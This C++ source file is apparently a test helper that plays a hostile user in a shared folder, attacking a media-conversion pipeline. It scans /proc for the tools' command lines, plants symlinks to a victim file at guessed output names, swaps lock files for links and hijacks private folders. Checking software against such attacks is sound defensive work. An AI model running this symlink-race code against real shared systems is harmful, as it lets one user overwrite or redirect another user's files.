// Another user in a folder the user shares: it watches the tools' command
// lines and working folders and plants links to a victim file at every name
// it can see or guess, swaps the lock for a link while a conversion holds it,
// and, with --move-at TOOL, renames each private folder once TOOL (or a later
// stage's tool) runs and puts a link to a folder of its own at its name.
// Folders it learns of count only beneath WITHIN: it leaves other tests
// alone. Runs until killed; prints "ready" after its first round and a line
// for each swap and move.
//
//   hostile-neighbour --victim FILE --own DIR --within DIR --folder DIR...
//                     --name NAME... [--lock NAME...] [--move-at TOOL]

#include <dirent.h>
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <cstdio>
#include <set>
#include <string>
#include <vector>

namespace {

// The tools in the order of their stages.
const std::vector<std::string> TOOLS = {"Quorvil", "lame", "neroAacEnc_SSE2", "MP4Box"};

// Where tool's stage comes, or -1.
int StageOf(const std::string& tool) {
    for (size_t i = 0; i < TOOLS.size(); ++i)
        if (TOOLS[i] == tool) return static_cast<int>(i);
    return -1;
}
// What a tool's outputs are named after a prefix, or after the input.
const std::vector<std::string> SUFFIXES = [] {
    std::vector<std::string> suffixes = {".264", ".264.part", ".mux.mp4", ".mux.mp4.part", ".mp4"};
    for (int n = 0; n < 10; ++n)
        for (const char* kind : {"mp3", "aac", "wav", "m4a", "m4a.part", "wav.part"})
            suffixes.push_back("." + std::to_string(n) + "." + kind);
    return suffixes;
}();

struct Plan {
    std::string victim, own, within, moveAt;
    std::vector<std::string> folders, names, locks;
};

std::vector<std::string> Entries(const std::string& folder) {
    std::vector<std::string> names;
    if (DIR* listing = opendir(folder.c_str())) {
        while (const dirent* entry = readdir(listing)) {
            const std::string name = entry->d_name;
            if (name != "." && name != "..") names.push_back(name);
        }
        closedir(listing);
    }
    return names;
}

std::vector<std::string> CommandLine(const std::string& process) {
    // Read with read(2): a process that ends meanwhile fails it with ESRCH,
    // which a stream turns into an exception.
    std::string bytes;
    const int file = open((process + "/cmdline").c_str(), O_RDONLY | O_CLOEXEC);
    if (file < 0) return {};
    char buffer[4096];
    for (ssize_t got; (got = read(file, buffer, sizeof buffer)) > 0;) bytes.append(buffer, got);
    close(file);
    std::vector<std::string> arguments;
    for (size_t start = 0; start < bytes.size();) {
        const size_t end = bytes.find('\0', start);
        arguments.push_back(bytes.substr(start, end - start));
        if (end == std::string::npos) break;
        start = end + 1;
    }
    return arguments;
}

std::string BaseName(const std::string& path) { return path.substr(path.rfind('/') + 1); }

bool PrivateFolder(const std::string& name) {
    return name.size() > 1 && name[0] == '.' && name.find(".tovrane-") != std::string::npos &&
           !name.ends_with(".moved");
}

class Neighbour {
public:
    explicit Neighbour(Plan plan) : plan_(std::move(plan)) {
        for (const std::string& name : plan_.names) Guess(name);
    }

    void Round() {
        int stage = -1;  // the latest stage running
        for (const std::string& pid : Entries("/proc")) {
            if (pid.find_first_not_of("0123456789") != std::string::npos) continue;
            const std::vector<std::string> arguments = CommandLine("/proc/" + pid);
            if (arguments.empty() || StageOf(BaseName(arguments[0])) < 0) continue;
            stage = std::max(stage, StageOf(BaseName(arguments[0])));
            for (size_t i = 1; i < arguments.size(); ++i) Seen(arguments[i]);
            // Another user's working folder: not to be read, but it tries.
            char cwd[4096];
            const ssize_t size = readlink(("/proc/" + pid + "/cwd").c_str(), cwd, sizeof cwd - 1);
            if (size > 0) Learn(std::string(cwd, size));
        }
        std::set<std::string> folders(plan_.folders.begin(), plan_.folders.end());
        folders.insert(folders_.begin(), folders_.end());
        for (const std::string& folder : folders) {
            for (const std::string& name : names_) Plant(folder + "/" + name);
            for (const std::string& entry : Entries(folder)) {
                if (!PrivateFolder(entry)) continue;
                // Inside another user's 0700 folder: refused, but it tries.
                for (const std::string& name : names_) Plant(folder + "/" + entry + "/" + name);
                for (const std::string& lock : plan_.locks) SwapLock(folder + "/" + lock);
                if (!plan_.moveAt.empty() && stage >= StageOf(plan_.moveAt)) Move(folder, entry);
            }
        }
        for (const std::string& name : names_) Plant(plan_.own + "/" + name);
    }

private:
    // A tool's argument: the names it and its outputs may have.
    void Seen(const std::string& argument) {
        std::string name = argument;
        if (name.starts_with("-")) {
            const size_t equals = name.find('=');
            if (equals == std::string::npos) return;
            name = name.substr(equals + 1);
        }
        if (name.empty() || name.find_first_not_of("0123456789") == std::string::npos) return;
        if (name.starts_with("/")) {
            Learn(name.substr(0, name.rfind('/')));
            name = BaseName(name);
        }
        Guess(name);
    }
    void Learn(const std::string& folder) {
        if (folder.starts_with(plan_.within + "/")) folders_.insert(folder);
    }
    void Guess(const std::string& name) {
        names_.insert(name);
        for (const std::string& suffix : SUFFIXES) names_.insert(name + suffix);
        const size_t dot = name.find('.');
        if (dot != std::string::npos && dot > 0) {
            const std::string stem = name.substr(0, dot);
            for (const std::string& suffix : SUFFIXES) names_.insert(stem + suffix);
        }
    }
    void Plant(const std::string& path) {
        struct stat info;
        if (lstat(path.c_str(), &info) != 0) symlink(plan_.victim.c_str(), path.c_str());
    }
    // The non-sticky folder lets it remove the user's lock and put a link there.
    void SwapLock(const std::string& path) {
        struct stat info;
        if (swapped_.count(path) || lstat(path.c_str(), &info) != 0 || !S_ISREG(info.st_mode) ||
            info.st_uid == getuid())
            return;
        swapped_.insert(path);
        if (unlink(path.c_str()) == 0 && symlink(plan_.victim.c_str(), path.c_str()) == 0) Say("swapped " + path);
    }
    void Move(const std::string& folder, const std::string& entry) {
        const std::string path = folder + "/" + entry;
        if (moved_.count(path) || rename(path.c_str(), (path + ".moved").c_str()) != 0) return;
        moved_.insert(path);
        if (symlink(plan_.own.c_str(), path.c_str()) == 0) Say("moved " + path);
    }
    static void Say(const std::string& line) {
        std::printf("%s\n", line.c_str());
        std::fflush(stdout);
    }

    Plan plan_;
    std::set<std::string> names_, folders_, swapped_, moved_;
};

}  // namespace

int main(int argc, char** argv) {
    Plan plan;
    for (int i = 1; i + 1 < argc; i += 2) {
        const std::string option = argv[i], value = argv[i + 1];
        if (option == "--victim") plan.victim = value;
        else if (option == "--own") plan.own = value;
        else if (option == "--within") plan.within = value;
        else if (option == "--folder") plan.folders.push_back(value);
        else if (option == "--name") plan.names.push_back(value);
        else if (option == "--lock") plan.locks.push_back(value);
        else if (option == "--move-at") plan.moveAt = value;
        else return 2;
    }
    if (plan.within.empty()) return 2;
    Neighbour neighbour(plan);
    neighbour.Round();
    std::printf("ready\n");
    std::fflush(stdout);
    for (;;) neighbour.Round();
}
